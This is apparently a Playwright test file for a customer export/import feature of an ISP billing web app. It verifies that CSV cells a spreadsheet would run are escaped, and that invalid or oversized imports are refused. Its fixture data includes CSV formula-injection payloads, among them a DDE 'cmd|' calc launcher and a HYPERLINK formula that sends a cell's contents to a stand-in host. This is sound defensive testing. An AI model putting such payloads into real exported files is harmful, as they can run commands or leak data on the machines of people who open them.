// The customer export and import in Chromium with hostile texts: customer
// names and notes that a spreadsheet would run as formulas are written
// guarded (an apostrophe first), plain numbers as they are, and the file
// imported into another business gives back every text exactly. Files the
// import cannot mean (too large, a text longer than its field) are refused in
// words before anything is sent, and nothing stored changes.

import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { aksiDari, apiHost, daftarMasuk, mulaiUji, type AkunUji, type Uji } from './harness.ts';

const KINI = new Date('2026-12-20T12:00:00+07:00');

type Rek = Record<string, unknown>;

// name, PPPoE, WhatsApp, address, area, note
const PELANGGAN: [string, string, string, string, string, string][] = [
  ["-2+3+cmd|' /C calc'!A0", 'ppp1', '', '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")', 'Blok A', '=1+1'],
  ['@SUM(A1:A9)', 'ppp2', '', '+62 jalan', 'Blok A', "'=sudah dijaga"],
  ['-5', '-', '', '12,5', '-3,25', '-'],
  ['Budi Santoso', 'ppp4', '6281234567890', 'Jl. Mawar; No 1\nRT 2', 'Blok B', 'baris 1\r\n=baris 2'],
];

/** The cells of a file this app writes: every cell quoted, ";" between them, "\n" after each row. */
function sel(isi: string): string[][] {
  const baris: string[][] = [];
  let kini: string[] = [];
  const pola = /"((?:[^"]|"")*)"(;|\n)/gy;
  let sampai = isi.startsWith('\uFEFF') ? 1 : 0;
  pola.lastIndex = sampai;
  for (let m = pola.exec(isi); m; m = pola.exec(isi)) {
    sampai = pola.lastIndex;
    kini.push(m[1].replace(/""/g, '"'));
    if (m[2] === '\n') {
      baris.push(kini);
      kini = [];
    }
  }
  assert.equal(sampai, isi.length, 'every cell quoted, the file read to its end');
  return baris;
}

async function bukaExim(page: Page): Promise<void> {
  await page.click('.tab[data-v="menu"]');
  await page.click('.grup-fitur [data-a="mExim"]');
  await page.waitForSelector('#lembar [data-a="eksporPelanggan"]');
}

async function masukBaru(u: Uji, nama: string): Promise<AkunUji> {
  const a = await daftarMasuk(u.page, { ikat: true, nama });
  await u.page.reload();
  await u.page.waitForSelector('.bingkai .isi-tab');
  return a;
}

async function tungguToast(page: Page, awal: string): Promise<string> {
  const h = await page.waitForFunction((t) => [...document.querySelectorAll('#toast .toast.galat')].map((el) => el.textContent ?? '').find((x) => x.startsWith(t)) ?? null, awal, { timeout: 10_000 });
  return String(await h.jsonValue());
}

describe('export and import of hostile texts', () => {
  let u: Uji;

  before(async () => {
    u = await mulaiUji({ jam: KINI, viewport: { width: 360, height: 760 } });
    await u.page.clock.setFixedTime(KINI);
  });
  after(async () => {
    await u?.tutup();
  });

  const api = async (pid: number, aksi: string, isian: Rek = {}) => {
    const r = await apiHost(u.page, aksi, pid, isian);
    assert.equal(r.json?.status, 'success', aksi + ': ' + r.json?.message);
    return r.json?.data;
  };
  const ringkas = (x: Rek) => [x.nama, x.pppoe, x.telepon, x.alamat, x.lokasi, x.catatan];

  test('the customer export guards every cell a spreadsheet would run, and imports back to the same texts', async () => {
    const p = u.page;
    const asal = await masukBaru(u, 'Usaha Asal');
    for (const [nama, pppoe, telepon, alamat, lokasi, catatan] of PELANGGAN) {
      await api(asal.pid, 'add_pelanggan', { nama, pppoe, telepon, alamat, lokasi, catatan, tglDaftar: '2026-01-05', tglTagihan: 5, hargaPaket: 0 });
    }
    const tersimpan = ((await api(asal.pid, 'get_pelanggan')) as Rek[]).map(ringkas);
    // the service keeps the texts as sent (a note's inner line break included)
    assert.deepEqual(tersimpan, PELANGGAN);
    await p.reload();
    await p.waitForSelector('.bingkai .isi-tab');
    await bukaExim(p);
    const [d] = await Promise.all([p.waitForEvent('download'), p.click('#lembar [data-a="eksporPelanggan"]')]);
    const isi = fs.readFileSync(await d.path(), 'utf8');
    const berkas = path.join(u.dataDir, d.suggestedFilename());
    fs.writeFileSync(berkas, isi);

    const rows = sel(isi);
    // what a spreadsheet shows: no cell it could run as a formula; plain numbers and the lone "-" as they are
    for (const c of rows.flat()) assert.ok(!/^[=+\-@\t\r]/.test(c) || /^-?\d+([.,]\d+)?$/.test(c) || c === '-', JSON.stringify(c));
    const kolom = (nama: string) => rows.slice(1).map((r) => r[rows[0].indexOf(nama)]);
    assert.deepEqual(kolom('Nama'), ["'-2+3+cmd|' /C calc'!A0", "'@SUM(A1:A9)", '-5', 'Budi Santoso']);
    assert.deepEqual(kolom('Alamat'), [`'-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")`, "'+62 jalan", '12,5', 'Jl. Mawar; No 1\nRT 2']);
    assert.deepEqual(kolom('Lokasi'), ['Blok A', 'Blok A', '-3,25', 'Blok B']);
    assert.deepEqual(kolom('Catatan'), ["'=1+1", "''=sudah dijaga", '-', 'baris 1\r\n=baris 2']);

    const baru = await masukBaru(u, 'Usaha Tujuan');
    await bukaExim(p);
    await p.setInputFiles('#imporBerkas', berkas);
    await p.waitForSelector('#lembar [data-a="yakinYa"]');
    assert.equal(await p.textContent('#lembar .lembar-kepala h2'), `Import ${PELANGGAN.length} pelanggan?`);
    await p.click('#lembar [data-a="yakinYa"]');
    await p.waitForFunction(() => /^Berhasil/.test(document.getElementById('imporHasil')?.textContent ?? '') && document.getElementById('sibuk')!.hidden);
    assert.equal(await p.textContent('#imporHasil'), `Berhasil ${PELANGGAN.length}, dilewati 0, gagal 0.`);
    assert.deepEqual(((await api(baru.pid, 'get_pelanggan')) as Rek[]).map(ringkas), PELANGGAN);
  });

  test('a file too large or with a text longer than its field is refused in words, nothing sent, nothing lost', async () => {
    const p = u.page;
    const batas = await masukBaru(u, 'Usaha Batas');
    await api(batas.pid, 'add_pelanggan', { nama: 'Sudah Ada', pppoe: 'ada1', catatan: 'jangan hilang' });
    await p.reload();
    await p.waitForSelector('.bingkai .isi-tab');
    await bukaExim(p);
    const sebelum = ((await api(batas.pid, 'get_pelanggan')) as Rek[]).map(ringkas);
    const dikirim: string[] = [];
    const dengar = (r: { url(): string; postData(): string | null }) => {
      if (r.url().endsWith('/api.php')) dikirim.push(aksiDari(r.postData()));
    };
    p.on('request', dengar);

    const judul = 'Nama;PPPOE;IP_Address;No_WA;Alamat;Tgl_Daftar;Tgl_Tagihan;Nama_Paket;Lokasi;Catatan\n';
    const besar = Buffer.alloc(5 * 1024 * 1024 + 1, 'a');
    Buffer.from(judul).copy(besar);
    await p.setInputFiles('#imporBerkas', { name: 'besar.csv', mimeType: 'text/csv', buffer: besar });
    assert.equal(await tungguToast(p, 'File terlalu besar'), 'File terlalu besar (5,0 MB). Paling besar 5 MB per file: bagi daftar pelanggan menjadi beberapa file.');

    const panjang = judul + 'Cici;cici\n' + 'x'.repeat(101) + ';ppp9\n';
    await p.setInputFiles('#imporBerkas', { name: 'panjang.csv', mimeType: 'text/csv', buffer: Buffer.from(panjang) });
    await tungguToast(p, 'Tidak ada yang diimport');
    await p.waitForFunction(() => (document.getElementById('imporHasil')?.textContent ?? '').includes('Baris 3'));
    assert.equal(
      await p.evaluate(() => (document.getElementById('imporHasil') as HTMLElement).innerText),
      `Tidak ada yang diimport: ada isi yang lebih panjang dari kolomnya. Perbaiki file lalu pilih lagi.\nBaris 3 (${'x'.repeat(30)}…): Nama 101 karakter, paling banyak 100.`,
    );
    assert.equal(await p.$('#lembar [data-a="yakinYa"]'), null);

    p.off('request', dengar);
    assert.deepEqual(dikirim.filter((a) => a === 'add_pelanggan'), []);
    assert.deepEqual(((await api(batas.pid, 'get_pelanggan')) as Rek[]).map(ringkas), sebelum);
  });
});
